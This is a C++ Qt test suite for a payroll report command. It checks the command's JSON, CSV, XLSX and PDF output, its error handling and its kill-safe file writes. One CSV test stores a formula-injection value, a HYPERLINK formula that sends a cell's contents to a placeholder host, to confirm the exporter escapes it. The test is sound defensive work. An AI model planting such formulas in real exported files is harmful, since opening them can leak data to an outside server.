// dorv-admin report month on the fixture office: the JSON object payroll reads,
// the CSV day list with its totals line, the XLSX workbook opened again, the
// usage errors, and files that survive a kill of the writer.
#include "adminrun.h"
#include "report/reportstore.h"
#include "reportfixture.h"

#include <QDir>
#include <QFile>
#include <QJsonArray>
#include <QJsonDocument>
#include <QJsonObject>
#include <QProcess>
#include <QTemporaryDir>
#include <QTest>
#include <zlib.h>

namespace {
using Run = AdminRun;

// Closes the test's own connection before the tool starts, then builds "report <args> --database
// <spec>". A password reaches the tool only through DORV_DB_PASSWORD, copied onto the system
// environment; without one, a default-constructed environment is handed to runAdmin.
Run admin(const TestDb &db, QStringList args)
{
    Database::close(); // the tool reads through its own connection
    args.prepend(u"report"_qs);
    args << u"--database"_qs << db.spec();
    QProcessEnvironment env;
    if (!db.location().password.isEmpty()) {
        env = QProcessEnvironment::systemEnvironment();
        env.insert(u"DORV_DB_PASSWORD"_qs, db.location().password);
    }
    return runAdmin(args, QByteArray(), env, 60000);
}

// The entries of a zip archive, inflated: enough of the format to open a workbook again.
QHash<QString, QByteArray> unzip(const QByteArray &zip)
{
    QHash<QString, QByteArray> files;
    // Zip fields are little-endian: u16 joins two bytes low first, and u32 joins two u16 values
    // the same way.
    auto u16 = [&](qsizetype at) { return quint16(uchar(zip[at]) | uchar(zip[at + 1]) << 8); };
    auto u32 = [&](qsizetype at) { return quint32(u16(at) | quint32(u16(at + 2)) << 16); };
    // The end-of-central-directory record is found by its signature, searching from the back.
    // Bytes without one give an empty hash, so every later lookup fails rather than reading at a
    // bad offset.
    const qsizetype end = zip.lastIndexOf(QByteArray("PK\x05\x06", 4));
    if (end < 0)
        return files;
    // Offset 10 of that record holds the total entry count, and offset 16 holds where the central
    // directory starts.
    const int count = u16(end + 10);
    qsizetype at = u32(end + 16);
    // The loop ends early when the bytes at `at` are not a central header, so a cut directory
    // yields only the entries read so far.
    for (int i = 0; i < count && zip.mid(at, 4) == QByteArray("PK\x01\x02", 4); ++i) {
        // Central header offsets: 10 is the method, 20 the packed size, 24 the unpacked size,
        // 28/30/32 the name, extra and comment lengths, 42 the local header offset, and 46 the
        // start of the name.
        const int method = u16(at + 10);
        const quint32 packed = u32(at + 20), size = u32(at + 24);
        const int nameLen = u16(at + 28), extraLen = u16(at + 30), commentLen = u16(at + 32);
        const quint32 local = u32(at + 42);
        const QString name = QString::fromUtf8(zip.mid(at + 46, nameLen));
        // Data starts after the 30-byte local header and that header's own name and extra fields,
        // read at local offsets 26 and 28. These lengths can differ from the central header's, so
        // they are read again here.
        const qsizetype data = local + 30 + u16(local + 26) + u16(local + 28);
        // The buffer is sized to the unpacked size so that inflate can write the whole entry in
        // one call.
        QByteArray content(qsizetype(size), Qt::Uninitialized);
        // Method 0 is stored, so the packed bytes are the content as they are.
        if (method == 0) {
            content = zip.mid(data, packed);
        } else {
            // Negative window bits select raw deflate, with no zlib header, as zip entries hold
            // it. Z_FINISH asks for the whole stream at once, which the full-size output buffer
            // allows.
            z_stream s{};
            inflateInit2(&s, -MAX_WBITS);
            s.next_in = reinterpret_cast<Bytef *>(const_cast<char *>(zip.constData() + data));
            s.avail_in = packed;
            s.next_out = reinterpret_cast<Bytef *>(content.data());
            s.avail_out = size;
            const int rc = inflate(&s, Z_FINISH);
            inflateEnd(&s);
            // An entry that does not inflate completely is kept with empty content, so contains()
            // still finds its name.
            if (rc != Z_STREAM_END)
                content.clear();
        }
        files.insert(name, content);
        // The next central header follows the fixed 46 bytes and this entry's three variable
        // fields.
        at += 46 + nameLen + extraLen + commentLen;
    }
    return files;
}

// A file that cannot be opened reads as empty bytes, so comparing it with expected content fails
// instead of aborting.
QByteArray bytesOf(const QString &path)
{
    QFile f(path);
    return f.open(QIODevice::ReadOnly) ? f.readAll() : QByteArray();
}

// Whether the bytes are a whole file of the kind, as the tool writes it.
bool whole(const QString &kind, const QByteArray &data)
{
    // A PDF counts as whole only when it begins with the header and ends, trailing whitespace
    // aside, with the end marker.
    if (kind == u"pdf")
        return data.startsWith("%PDF") && data.trimmed().endsWith("%%EOF");
    // An xlsx counts as whole when its central directory, which ends the archive, lists the third
    // sheet.
    if (kind == u"xlsx")
        return unzip(data).contains(u"xl/worksheets/sheet3.xml"_qs);
    // CSV: the header line, and the last line (the totals or the last day) ended.
    return data.count("\r\n") >= 2 && data.endsWith("\r\n");
}
} // namespace

// Every test runs the dorv-admin binary as a separate process against a TestDb, checking its exit
// status, stdout, stderr and the files it writes.
class TestReportCommand : public QObject {
    Q_OBJECT
private slots:
    // One row per store from TestDb::addStoreRows. The body gets its store through
    // TestDb::currentDialect.
    void wholeOffice_data() { TestDb::addStoreRows(); }

    // A month without --person: JSON gives one object per person with days in
    // it, and the PDF prints each person on pages of their own, as many as that
    // person's report alone has.
    void wholeOffice()
    {
        TestDb db(TestDb::currentDialect());
        ReportFixture::office();
        // Every run below reports month 7 of 1405 and adds only its output choice.
        const QStringList month{u"month"_qs, u"--year"_qs, u"1405"_qs, u"--month"_qs, u"7"_qs};
        const Run json = admin(db, month + QStringList{u"--json"_qs});
        QVERIFY2(json.status == 0, qPrintable(json.err));
        // Without --person the JSON is an array, read here in order: the first person has two
        // days, the second has one.
        const QJsonArray persons = QJsonDocument::fromJson(json.out.toUtf8()).array();
        QCOMPARE(persons.size(), 2);
        QCOMPARE(persons[0][u"days"_qs].toArray().size(), 2); // ali
        QCOMPARE(persons[1][u"days"_qs].toArray().size(), 1); // reza

        QTemporaryDir dir;
        // Runs pdfinfo on a file in the temporary folder and takes the number after "Pages:". It
        // gives -1 when no such line comes back, for example when pdfinfo fails.
        auto pages = [&dir](const QString &name) {
            QProcess p;
            p.start(u"pdfinfo"_qs, {dir.filePath(name)});
            p.waitForFinished(30000);
            for (const QString &line : QString::fromUtf8(p.readAllStandardOutput()).split(u'\n'))
                if (line.startsWith(u"Pages:"_qs))
                    return line.mid(6).trimmed().toInt();
            return -1;
        };
        // Sums the page counts of each person's report printed alone, so the office PDF must match
        // them with no person sharing a page.
        int alone = 0;
        for (const QString &person : {u"ali"_qs, u"reza"_qs}) {
            const Run r = admin(db, month + QStringList{u"--person"_qs, person, u"--pdf"_qs, dir.filePath(person + u".pdf"_qs)});
            QVERIFY2(r.status == 0, qPrintable(r.err));
            alone += pages(person + u".pdf"_qs);
        }
        const Run all = admin(db, month + QStringList{u"--pdf"_qs, dir.filePath(u"office.pdf"_qs)});
        QVERIFY2(all.status == 0, qPrintable(all.err));
        // The summary counts 2 persons and 2 + 1 = 3 days.
        QVERIFY(all.out.startsWith(u"2 persons, 3 days"_qs));
        // Requires real page counts for the two persons before the equality is trusted.
        QVERIFY(alone >= 2);
        QCOMPARE(pages(u"office.pdf"_qs), alone);

        // The workbook opens on a summary sheet with one line per person.
        const QString xlsx = dir.filePath(u"office.xlsx"_qs);
        const Run wb = admin(db, month + QStringList{u"--xlsx"_qs, xlsx});
        QVERIFY2(wb.status == 0, qPrintable(wb.err));
        const QHash<QString, QByteArray> files = unzip(bytesOf(xlsx));
        // In workbook.xml, the summary sheet's name must come before the days sheet's name, which
        // makes the summary the first sheet.
        const QString book = QString::fromUtf8(files.value(u"xl/workbook.xml"_qs));
        QVERIFY2(book.indexOf(u"خلاصه پرسنل"_qs) >= 0 && book.indexOf(u"خلاصه پرسنل"_qs) < book.indexOf(u"روزها"_qs),
                 qPrintable(book));
        const QString summary = QString::fromUtf8(files.value(u"xl/worksheets/sheet1.xml"_qs));
        // Counts row elements: one title row plus one per person.
        QCOMPARE(summary.count(u"<row "_qs), 3); // the titles, ali and reza
        const QString strings = QString::fromUtf8(files.value(u"xl/sharedStrings.xml"_qs));
        // The summary holds both the user code and the person's full name as shared strings.
        QVERIFY(strings.contains(u"reza"_qs) && strings.contains(u"رضا کريمي"_qs));
    }

    void json_data() { TestDb::addStoreRows(); }
    void json()
    {
        TestDb db(TestDb::currentDialect());
        ReportFixture::office();
        // Records a supervisor approval by boss for this person's month, which the report must
        // show under approval.
        ReportStore::cbSarparastClick(u"ali"_qs, u"1405"_qs, u"7"_qs, u"boss"_qs, true, true);
        const Run r = admin(db, {u"month"_qs, u"--person"_qs, u"ali"_qs, u"--year"_qs, u"1405"_qs, u"--month"_qs,
                                 u"7"_qs, u"--json"_qs});
        QVERIFY2(r.status == 0, qPrintable(r.err));
        QJsonParseError error;
        // The parse error is checked so that any text printed around the JSON fails the test.
        const QJsonObject o = QJsonDocument::fromJson(r.out.toUtf8(), &error).object();
        QCOMPARE(error.error, QJsonParseError::NoError);
        QCOMPARE(o[u"person"].toString(), u"ali"_qs);
        QCOMPARE(o[u"year"].toString(), u"1405"_qs);
        QCOMPARE(o[u"month"].toString(), u"7"_qs);

        const QJsonArray days = o[u"days"].toArray();
        QCOMPARE(days.size(), 2);
        const QJsonObject first = days[0].toObject();
        QCOMPARE(first[u"TimeSheetMsID"].toInt(), 1);
        QCOMPARE(first[u"date"].toString(), u"1405/07/05"_qs);
        QCOMPARE(first[u"KarkardHour"].toInt(), 7);
        QCOMPARE(first[u"KarkardMinute"].toInt(), 50);
        QCOMPARE(first[u"eatLunch"].toBool(), true);
        // ToDate is compared as the unpadded day text, while date is padded to two digits.
        QCOMPARE(first[u"ToDate"].toString(), u"5"_qs);
        const QJsonArray alloc = first[u"allocations"].toArray();
        QCOMPARE(alloc.size(), 2);
        const QJsonObject a = alloc[0].toObject();
        QCOMPARE(a[u"ProjectDetailID"].toInt(), 1);
        QCOMPARE(a[u"ActivityPartID"].toInt(), 1);
        // Titles come cut to 50 characters for the project and 30 for the activity.
        QCOMPARE(a[u"ProjectTitle"].toString(), ReportFixture::longProject().left(50));
        QCOMPARE(a[u"ActivityTitel"].toString(), ReportFixture::longTitle().left(30));
        QCOMPARE(a[u"StartHour"].toInt(), 2);
        QCOMPARE(a[u"StartMinute"].toInt(), 50);
        // dayTotal is an hours/minutes object, here 2:50 + 1:40 = 4:30. The second day has no
        // allocations, so its total is null, not zero.
        QCOMPARE(first[u"dayTotal"].toObject(), QJsonObject({{u"hours"_qs, 4}, {u"minutes"_qs, 30}}));
        QVERIFY(days[1].toObject()[u"dayTotal"].isNull());

        const QJsonObject totals = o[u"totals"].toObject();
        // There are eight total quantities. One with no stored value is null rather than 0:00.
        QCOMPARE(totals.size(), 8);
        // 7:50 + 8:40 = 16:30.
        QCOMPARE(totals[u"KarkardHour"].toObject(), QJsonObject({{u"hours"_qs, 16}, {u"minutes"_qs, 30}}));
        QVERIFY(totals[u"EzafekarHour"].isNull());
        QCOMPARE(o[u"projects"].toArray().size(), 2);
        QCOMPARE(o[u"projects"].toArray()[1].toObject()[u"ProjectTitle"].toString(), u"مرکز دو"_qs);
        QCOMPARE(o[u"approval"].toObject()[u"supervisor"].toString(), u"boss"_qs);
        // No manager approval was given, so that field is null.
        QVERIFY(o[u"approval"].toObject()[u"manager"].isNull());

        // Every person of every month: nulls for the choices left out.
        const Run all = admin(db, {u"month"_qs, u"--json"_qs});
        const QJsonObject everything = QJsonDocument::fromJson(all.out.toUtf8()).object();
        QVERIFY(everything[u"person"].isNull());
        QCOMPARE(everything[u"days"].toArray().size(), 5);
    }

    void csvAndText()
    {
        TestDb db(Dialect::SQLite);
        ReportFixture::office();
        // A remark typed to run as a formula when payroll opens the file.
        Database::run(u"update TimeSheetMasters set Tozihat = '=HYPERLINK(\"http://x/\"&A1)' where TimeSheetMsID = 2"_qs);
        QTemporaryDir dir;
        const QString file = dir.filePath(u"month.csv"_qs);
        // With no --year, month 7 of both years is listed.
        const Run r = admin(db, {u"month"_qs, u"--person"_qs, u"ali"_qs, u"--month"_qs, u"7"_qs, u"--csv"_qs, file});
        QVERIFY2(r.status == 0, qPrintable(r.err));
        QFile f(file);
        QVERIFY(f.open(QIODevice::ReadOnly));
        // Splitting on CRLF with empty parts skipped drops the empty piece after the final line
        // ending.
        const QStringList lines = QString::fromUtf8(f.readAll()).split(u"\r\n"_qs, Qt::SkipEmptyParts);
        QCOMPARE(lines.size(), 1 + 3 + 1); // header, the three days of month 7 in both years, totals
        const QStringList header = lines.first().split(QLatin1Char(','));
        QCOMPARE(header.first(), u"tar_date"_qs);
        // Days run in calendar order, so the 1404 day comes first.
        QCOMPARE(lines.at(1).split(QLatin1Char(',')).first(), u"1404/07/01"_qs);
        const QStringList totals = lines.last().split(QLatin1Char(','));
        QCOMPARE(totals.first(), u"Total"_qs);
        // 8:00 from 1404 plus 16:30 from 1405 gives 24:30, split over the hour and minute columns.
        QCOMPARE(totals.at(header.indexOf(u"KarkardHour"_qs)), u"24"_qs);
        QCOMPARE(totals.at(header.indexOf(u"KarkardMinute"_qs)), u"30"_qs);
        // A quantity without values leaves its totals field empty, not 0.
        QCOMPARE(totals.at(header.indexOf(u"EzafekarHour"_qs)), QString());
        // A remark with a comma stays one field; one that starts like a formula stays text.
        QVERIFY(lines.at(2).contains(u"\"جلسه, \"\"بازديد\"\"\""_qs));
        // A leading '=' gets an apostrophe in front, and the field stays quoted because it holds
        // quotes.
        QVERIFY2(lines.at(3).contains(u",\"'=HYPERLINK(\"\"http://x/\"\"&A1)\","_qs), qPrintable(lines.at(3)));

        // With no output file, a text report goes to stdout. The month is typed with a Persian
        // digit and must be read as 7.
        const Run text = admin(db, {u"month"_qs, u"--person"_qs, u"ali"_qs, u"--year"_qs, u"1405"_qs, u"--month"_qs, u"۷"_qs});
        QCOMPARE(text.status, 0);
        QVERIFY(text.out.contains(u"1405/07/05"_qs));
        QVERIFY(text.out.contains(u"KarkardHour:"_qs));
        // The text total is printed as hours:minutes.
        QVERIFY2(text.out.contains(u"16:30"_qs), qPrintable(text.out));
    }

    void xlsx()
    {
        TestDb db(Dialect::SQLite);
        ReportFixture::office();
        QTemporaryDir dir;
        const QString file = dir.filePath(u"month.xlsx"_qs);
        const Run r = admin(db, {u"month"_qs, u"--person"_qs, u"ali"_qs, u"--year"_qs, u"1405"_qs, u"--month"_qs,
                                 u"7"_qs, u"--xlsx"_qs, file});
        QVERIFY2(r.status == 0, qPrintable(r.err));
        QFile f(file);
        QVERIFY(f.open(QIODevice::ReadOnly));
        const QHash<QString, QByteArray> parts = unzip(f.readAll());
        QVERIFY(parts.contains(u"[Content_Types].xml"_qs));
        const QString workbook = QString::fromUtf8(parts.value(u"xl/workbook.xml"_qs));
        QVERIFY(workbook.contains(u"name=\"روزها\""_qs));
        QVERIFY(workbook.contains(u"name=\"تخصيص ها\""_qs));
        QVERIFY(workbook.contains(u"name=\"جمع ماه\""_qs));
        const QString days = QString::fromUtf8(parts.value(u"xl/worksheets/sheet1.xml"_qs));
        // The days sheet is marked right-to-left.
        QVERIFY(days.contains(u"rightToLeft=\"1\""_qs));
        // The worked time adds up in the sheet: 7:50 + 8:40 is 16:30, 990 minutes of a day.
        QVERIFY2(days.contains(u"SUM("_qs), qPrintable(days.left(400)));
        // 990 / 1440 = 0.6875, so time is stored as a fraction of a day and the [h]:mm style shows
        // it as 16:30.
        QVERIFY(days.contains(u"<v>0.6875</v>"_qs));
        const QString strings = QString::fromUtf8(parts.value(u"xl/sharedStrings.xml"_qs));
        // Dates are written as shared strings, not numbers.
        QVERIFY(strings.contains(u"1405/07/15"_qs));
        QVERIFY(strings.contains(u"کارکرد"_qs));
        const QString styles = QString::fromUtf8(parts.value(u"xl/styles.xml"_qs));
        QVERIFY(styles.contains(u"[h]:mm"_qs));
        QVERIFY(parts.contains(u"xl/worksheets/sheet3.xml"_qs));
    }

    // A mistyped user or a month the calendar lacks is an error and writes no
    // file; a known person's empty month is an answer.
    void unknownChoices_data()
    {
        // Rows carry the store as an int first, then the arguments, the expected exit status and a
        // stderr fragment. PostgreSQL rows are added only when that store is available.
        QTest::addColumn<int>("dialect");
        QTest::addColumn<QStringList>("args");
        QTest::addColumn<int>("status");
        QTest::addColumn<QString>("message");
        const QString m = u"--month"_qs, y = u"--year"_qs, p = u"--person"_qs;
        QList<Dialect> stores{Dialect::SQLite};
        if (TestDb::postgresAvailable())
            stores << Dialect::PostgreSQL;
        for (const Dialect d : stores) {
            const char *store = d == Dialect::SQLite ? "sqlite" : "postgresql";
            // Names each row "store name" and fills the dialect column before the caller adds the
            // rest.
            auto row = [&](const char *name) -> QTestData & { return QTest::addRow("%s %s", store, name) << int(d); };
            row("unknown user") << QStringList{p, u"nobody"_qs, y, u"1405"_qs, m, u"7"_qs} << 1
                                 << u"no user named 'nobody'"_qs;
            // User lookup keeps case: a name in another case is unknown.
            row("user name in another case") << QStringList{p, u"ALI"_qs} << 1 << u"no user named 'ALI'"_qs;
            row("year not in the calendar") << QStringList{p, u"ali"_qs, y, u"1399"_qs, m, u"7"_qs} << 1
                                             << u"the calendar has no month 7 of 1399"_qs;
            // With no --year, the month is checked against every year and the message says so.
            row("month not in the calendar") << QStringList{m, u"9"_qs} << 1
                                              << u"the calendar has no month 9 in any year"_qs;
            // An empty expected message matches any stderr, so this row checks only status 0 and
            // the written file.
            row("known person, empty month") << QStringList{p, u"reza"_qs, y, u"1405"_qs, m, u"8"_qs} << 0
                                              << QString();
        }
    }
    void unknownChoices()
    {
        QFETCH(QStringList, args);
        QFETCH(int, status);
        QFETCH(QString, message);
        TestDb db(TestDb::currentDialect());
        ReportFixture::office();
        QTemporaryDir dir;
        const QString file = dir.filePath(u"month.csv"_qs);
        // Every row asks for a CSV file, so the run either writes it or, on an error, leaves none.
        const Run r = admin(db, QStringList{u"month"_qs} + args + QStringList{u"--csv"_qs, file});
        QCOMPARE(r.status, status);
        QVERIFY2(r.err.contains(message), qPrintable(r.err));
        // The file exists exactly when the run succeeds, even for a month with no days.
        QCOMPARE(QFile::exists(file), status == 0);
    }

    // The tool killed while it writes an output leaves the file that was under
    // the name before whole; the new file takes the name only when complete,
    // and a finished run leaves nothing else in the folder.
    void killedOutputKeepsEarlierFile_data()
    {
        QTest::addColumn<QStringList>("command");
        QTest::addColumn<QString>("kind");
        // The commands start with the subcommand because they go to the binary directly, not
        // through admin(). Each ends with a bare file name that the test points into its temporary
        // folder.
        const QStringList month{u"report"_qs, u"month"_qs, u"--person"_qs, u"ali"_qs, u"--year"_qs, u"1405"_qs,
                                u"--month"_qs, u"7"_qs};
        QTest::newRow("report month --pdf") << month + QStringList{u"--pdf"_qs, u"out.pdf"_qs} << u"pdf"_qs;
        QTest::newRow("report month --xlsx") << month + QStringList{u"--xlsx"_qs, u"out.xlsx"_qs} << u"xlsx"_qs;
        QTest::newRow("report month --csv") << month + QStringList{u"--csv"_qs, u"out.csv"_qs} << u"csv"_qs;
        QTest::newRow("days export FILE") << QStringList{u"days"_qs, u"export"_qs, u"out.csv"_qs} << u"csv"_qs;
    }
    void killedOutputKeepsEarlierFile()
    {
        QFETCH(QStringList, command);
        QFETCH(QString, kind);
        TestDb db(Dialect::SQLite);
        ReportFixture::office();
        // The test's connection is closed so the tool's process holds the database alone.
        Database::close();
        QTemporaryDir dir;
        const QString target = dir.filePath(command.last());
        command.last() = target;
        command << u"--database"_qs << db.spec();
        // The earlier contents are written first and must survive both the pause and the kill.
        const QByteArray earlier = "an earlier report, whole\r\n";
        {
            QFile f(target);
            QVERIFY(f.open(QIODevice::WriteOnly) && f.write(earlier) == earlier.size());
        }

        // Held between a complete temporary file and its rename, then killed.
        QProcess p;
        QProcessEnvironment env = QProcessEnvironment::systemEnvironment();
        // DORV_TEST_PAUSE_BEFORE_RENAME makes the tool wait, given 60000, after the temporary file
        // is complete. It announces the pause as "paused before rename: PATH" and a newline on
        // stderr.
        env.insert(u"DORV_TEST_PAUSE_BEFORE_RENAME"_qs, u"60000"_qs);
        p.setProcessEnvironment(env);
        p.setReadChannel(QProcess::StandardError);
        p.start(QStringLiteral(DORV_ADMIN_PATH), command);
        const QByteArray hook = "paused before rename: ";
        QByteArray said;
        // The pause counts as seen only when the newline after the hook has arrived, so the path
        // is complete. The loop also stops when no output comes for 60 seconds.
        auto paused = [&] { return said.indexOf(hook) >= 0 && said.indexOf('\n', said.indexOf(hook)) >= 0; };
        while (!paused() && p.waitForReadyRead(60000))
            said += p.readAll();
        QVERIFY2(paused(), said.constData());
        const qsizetype at = said.indexOf(hook) + hook.size();
        // The path is the text between the hook and that newline, decoded as a local file name.
        const QString temporary = QFile::decodeName(said.mid(at, said.indexOf('\n', at) - at));
        // The temporary file sits in the target's folder, so the rename stays within one
        // directory.
        QCOMPARE(QFileInfo(temporary).absolutePath(), QFileInfo(target).absolutePath());
        // At the pause the temporary file is already whole, while the target still holds the
        // earlier report.
        QVERIFY(whole(kind, bytesOf(temporary)));
        QCOMPARE(bytesOf(target), earlier);
        p.kill();
        QVERIFY(p.waitForFinished(60000));
        // After the kill the target is unchanged: the rename never happened.
        QCOMPARE(bytesOf(target), earlier);

        // The temporary file is removed, and QVERIFY also checks that the kill left it there.
        QVERIFY(QFile::remove(temporary)); // what the kill left behind
        // A normal run without the pause must replace the earlier file with a whole report.
        const Run r = runAdmin(command);
        QVERIFY2(r.status == 0, qPrintable(r.err));
        QVERIFY(whole(kind, bytesOf(target)));
        // Only the target remains, hidden files included, so a finished run leaves no temporary
        // file behind.
        QCOMPARE(QDir(dir.path()).entryList(QDir::Files | QDir::Hidden), QStringList{QFileInfo(target).fileName()});
    }

    void usageErrors_data()
    {
        QTest::addColumn<QStringList>("args");
        QTest::newRow("no subcommand") << QStringList{};
        QTest::newRow("unknown subcommand") << QStringList{u"year"_qs};
        QTest::newRow("month 13") << QStringList{u"month"_qs, u"--month"_qs, u"13"_qs};
        QTest::newRow("year not a number") << QStringList{u"month"_qs, u"--year"_qs, u"x"_qs};
        // Two output choices together are a usage error.
        QTest::newRow("two outputs") << QStringList{u"month"_qs, u"--json"_qs, u"--csv"_qs, u"a.csv"_qs};
    }
    void usageErrors()
    {
        QFETCH(QStringList, args);
        TestDb db(Dialect::SQLite);
        const Run r = admin(db, args);
        // Every usage error exits with 2 and prints usage text naming the command.
        QCOMPARE(r.status, 2);
        QVERIFY(r.err.contains(u"dorv-admin report"_qs));
    }
};

QTEST_GUILESS_MAIN(TestReportCommand)
#include "tst_report_command.moc"
